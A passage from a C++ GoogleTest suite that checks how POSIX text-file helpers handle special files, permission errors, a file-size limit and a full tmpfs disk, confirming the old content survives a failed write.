  EXPECT_EQ(write_text_file(fifo.string(), "x").error(), os_text(EINVAL));
  EXPECT_EQ(read_text_file("/dev/zero").error(), os_text(EINVAL));
  EXPECT_EQ(write_text_file("/dev/null", "x").error(), os_text(EINVAL));

  const auto sock_path = dir.path() / "sock";
  const int sock = ::socket(AF_UNIX, SOCK_STREAM, 0);
  sockaddr_un addr{};
  addr.sun_family = AF_UNIX;
  std::snprintf(addr.sun_path, sizeof addr.sun_path, "%s", sock_path.c_str());
  ASSERT_EQ(::bind(sock, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
  EXPECT_EQ(read_text_file(sock_path.string()).error(), os_text(EINVAL));
  EXPECT_EQ(write_text_file(sock_path.string(), "x").error(), os_text(EINVAL));
  ::close(sock);
}

TEST(PosixTextFiles, ReadOnlyFilesAndFoldersAreRefused) {
  if (::geteuid() == 0) GTEST_SKIP() << "root bypasses permissions; run as another user";
  TempDir dir;
  const auto p = dir.path() / "ro.md";
  write_bytes(p, "kept");
  ::chmod(p.c_str(), 0444);
  EXPECT_EQ(write_text_file(p.string(), "new").error(), os_text(EACCES));
  EXPECT_EQ(read_bytes(p), "kept");
  ::chmod(p.c_str(), 0200);  // write-only: no backup can be read, the write still succeeds
  EXPECT_TRUE(write_text_file(p.string(), "new").ok());
  ::chmod(p.c_str(), 0000);
  EXPECT_EQ(read_text_file(p.string()).error(), os_text(EACCES));
  ::chmod(dir.path().c_str(), 0500);
  EXPECT_EQ(write_text_file(dir.text("new.md"), "x").error(), os_text(EACCES));
  ::chmod(dir.path().c_str(), 0700);
}

// A real process limit: the write fails with EFBIG (not SIGXFSZ) and the old content stays.
TEST(PosixTextFiles, AFileSizeLimitKeepsTheOldContent) {
  TempDir dir;
  const auto p = dir.path() / "limited.md";
  write_bytes(p, "old content");
  const pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    rlimit limit{64 * 1024, 64 * 1024};
    ::setrlimit(RLIMIT_FSIZE, &limit);
    const auto outcome = write_text_file(p.string(), std::string(256 * 1024, 'n'));
    const auto created = write_text_file((dir.path() / "new.md").string(), std::string(256 * 1024, 'n'));
    const bool as_expected = outcome.error() == os_text(EFBIG) && created.error() == os_text(EFBIG);
    ::_exit(as_expected ? 0 : 1);
  }
  int status = 0;
  ::waitpid(child, &status, 0);
  ASSERT_TRUE(WIFEXITED(status)) << "the write must not kill the process";
  EXPECT_EQ(WEXITSTATUS(status), 0);
  EXPECT_EQ(read_bytes(p), "old content");
  EXPECT_FALSE(fs::exists(dir.path() / "new.md"));
}

// A real full disk: a 1 MiB tmpfs (needs the right to mount; skipped where it is missing).
TEST(PosixTextFiles, AFullDiskKeepsTheOldContent) {
  TempDir dir;
  if (::mount("sarvex-test", dir.path().c_str(), "tmpfs", 0, "size=1m") != 0)
    GTEST_SKIP() << "cannot mount a tmpfs here: " << std::strerror(errno);
  const auto p = dir.path() / "full.md";
  write_bytes(p, std::string(300 * 1024, 'o'));
  EXPECT_EQ(write_text_file(p.string(), std::string(1100 * 1024, 'n')).error(), os_text(ENOSPC));
  EXPECT_EQ(read_bytes(p), std::string(300 * 1024, 'o'));
  EXPECT_TRUE(write_text_file(p.string(), std::string(600 * 1024, 'n')).ok()) << "the old content's space is reused";
  EXPECT_EQ(fs::file_size(p), 600u * 1024);
  ::umount(dir.path().c_str());
}

}  // namespace
}  // namespace sarvex
